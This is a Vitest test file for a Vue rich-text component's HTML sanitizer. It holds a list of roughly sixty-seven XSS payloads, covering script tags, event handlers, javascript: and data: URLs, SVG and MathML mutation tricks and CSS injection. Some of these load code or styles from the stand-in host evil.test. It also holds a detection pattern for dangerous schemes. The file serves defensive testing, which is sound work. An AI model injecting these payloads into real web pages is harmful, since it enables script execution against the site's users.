// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'
import { sanitizeRichText, STYLE_ATTRIBUTE } from './sanitize'

/**
 * Upper case, because tagName is upper case for HTML elements in an HTML document. An element in
 * the SVG namespace keeps its lower-case name and so is reported.
 */
const formatting = new Set(['B', 'STRONG', 'I', 'EM', 'U', 'S', 'DEL', 'INS', 'MARK', 'SMALL', 'SUB', 'SUP', 'SPAN', 'FONT', 'P', 'BR', 'UL', 'OL', 'LI'])

/** What in the drawn markup could run code, load something or leave its box; empty when nothing. */
function activeContent(root: Element): string[] {
  const found: string[] = []
  for (const element of root.querySelectorAll('*')) {
    if (!formatting.has(element.tagName)) found.push(`element ${element.tagName}`)
    for (const attribute of element.attributes) {
      const value = attribute.value.toLowerCase()
      if (!['style', 'color', STYLE_ATTRIBUTE].includes(attribute.name)) found.push(`attribute ${attribute.name}`)
      if (/javascript:|vbscript:|data:|url\(|expression|@import|position|behavior|binding/.test(value)) found.push(`value ${attribute.value}`)
    }
  }
  return found
}

// Vectors from the usual cheat sheets: script and event handlers in every wrapping, URL schemes,
// SVG and MathML namespaces, mutation tricks (noscript, template, comments, CDATA), styles.
const vectors: string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.test/x.js></SCRIPT>',
  '<script>/*<b>*/alert(1)</script>',
  '<img src=x onerror=alert(1)>',
  '<IMG SRC="javascript:alert(1);">',
  '<img src=`javascript:alert(1)`>',
  '<img """><script>alert(1)</script>">',
  '<img src=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<math href="javascript:alert(1)">click</math>',
  '<body onload=alert(1)>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
  '<a href="javascript:alert(1)">link</a>',
  '<a href="  JaVaScRiPt:alert(1)">link</a>',
  '<a href="jav&#x09;ascript:alert(1)">link</a>',
  '<a href="data:text/html,<script>alert(1)</script>">link</a>',
  '<a href="vbscript:msgbox(1)">link</a>',
  '<a href="https://evil.test" target="_blank">link</a>',
  '<form action="javascript:alert(1)"><button>go</button></form>',
  '<input onfocus=alert(1) autofocus>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<select onfocus=alert(1) autofocus>',
  '<textarea onfocus=alert(1) autofocus>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<div onmouseover="alert(1)">hover</div>',
  '<span onclick="alert(1)">tap</span>',
  '<b onmouseenter=alert(1)>bold</b>',
  '<p style="background:url(javascript:alert(1))">x</p>',
  '<span style="background-image: url(https://evil.test/track.png)">x</span>',
  '<span style="width: expression(alert(1))">x</span>',
  '<span style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:red">cover</span>',
  '<span style="color: red; position: absolute; z-index: 9999">x</span>',
  '<span style="-moz-binding:url(https://evil.test/x.xml#xss)">x</span>',
  '<style>@import "https://evil.test/x.css";</style>',
  '<style>*{background:url(javascript:alert(1))}</style>',
  '<link rel=stylesheet href="https://evil.test/x.css">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="https://evil.test/">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<![CDATA[<script>alert(1)</script>]]>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<table background="javascript:alert(1)"><td>x</td></table>',
  '<div id="x" class="x" data-x="1" aria-label="x">attributes</div>',
  '<font color="red" face="x" onmouseover=alert(1)>colour</font>',
  '<font color="javascript:alert(1)">colour</font>',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<object type="image/svg+xml" data="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+"></object>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '"><script>alert(1)</script>',
  '<<SCRIPT>alert(1);//<</SCRIPT>',
  '<img src="x" onerror\u0000=alert(1)>',
  '<span style="color: red" onpointerdown=alert(1)>x</span>',
  '<portal src="https://evil.test"></portal>',
  '<frameset onload=alert(1)>',
]

describe('RichText', () => {
  // Keeps the list from shrinking unnoticed: the test below makes one case per vector, so a
  // shorter list would still pass.
  it('should be fed at least fifty vectors', () => {
    expect(vectors.length).toBeGreaterThanOrEqual(50)
  })

  // Each vector is wrapped in an array of its own so that it.each hands it over as the single
  // argument, which also fills the %s in the title.
  it.each(vectors.map((vector) => [vector]))('should draw %s without active content', (vector) => {
    const wrapper = mount(RichText, { props: { content: vector } })
    // Judges the parsed DOM, where markup that changes its meaning during parsing has taken its
    // final form.
    expect(activeContent(wrapper.element)).toEqual([])
    // Judges the sanitizer's string as well. The pattern wants a literal "<" before the name, so
    // escaped markup shown as text does not match.
    expect(sanitizeRichText(vector)).not.toMatch(/<(script|iframe|object|embed|svg|math|img|a|style|link|meta|form|input|base)\b/i)
    // Unmounted here because this test runs once for each vector.
    wrapper.unmount()
  })

  it('should draw the markup as formatting, not as characters', () => {
    const wrapper = mount(RichText, { props: { content: '账号<b>lqstaff01</b>绑定到员工<span style="color: #618aea; position: fixed">王芳</span><br>成功' } })
    const bold = wrapper.find('b')
    expect(bold.text()).toBe('lqstaff01')
    const span = wrapper.find('span').element as HTMLElement
    expect(span.style.color).toBe('rgb(97, 138, 234)')
    expect(span.style.position).toBe('')
    expect(wrapper.find('br').exists()).toBe(true)
    expect(wrapper.text()).toBe('账号lqstaff01绑定到员工王芳成功')
    expect(wrapper.html()).not.toContain('&lt;b&gt;')
  })

  it.each([
    ['<span style="color: red">x</span>', 'color: red'],
    ['<b\nSTYLE = "font-weight: bold; position: fixed">x</b>', 'font-weight: bold'],
    ['<font/style="color:#f00" color=blue>x</font>', 'color: #f00'],
  ])('should hand the parser %j without a style attribute and keep its safe declarations', (markup, kept) => {
    const safe = sanitizeRichText(markup)
    expect(safe).not.toMatch(/\sstyle=/i)
    expect(new DOMParser().parseFromString(safe, 'text/html').body.querySelector(`[${STYLE_ATTRIBUTE}]`)?.getAttribute(STYLE_ATTRIBUTE)).toBe(kept)
  })

  it('should drop what was a style element with its rules', () => {
    expect(sanitizeRichText('a<style>b{color:red}</style>c<STYLE>x</STYLE>')).toBe('ac')
  })

  // Content is typed unknown because a value may not be a string: null draws nothing and 42 draws
  // "42". Markup that arrives escaped must stay visible characters and not turn into a bold
  // element, while an unknown element loses its tag but keeps its text.
  it.each<[string, unknown, string]>([
    ['plain text', '解绑成功', '解绑成功'],
    ['escaped markup from the service', '&lt;b&gt;张三&lt;/b&gt;', '<b>张三</b>'],
    ['an unknown element', '<blink>闪</blink>', '闪'],
    ['nothing', null, ''],
    ['a number', 42, '42'],
  ])('should keep the text of %s', (_case, content, text) => {
    expect(mount(RichText, { props: { content } }).text()).toBe(text)
  })
})
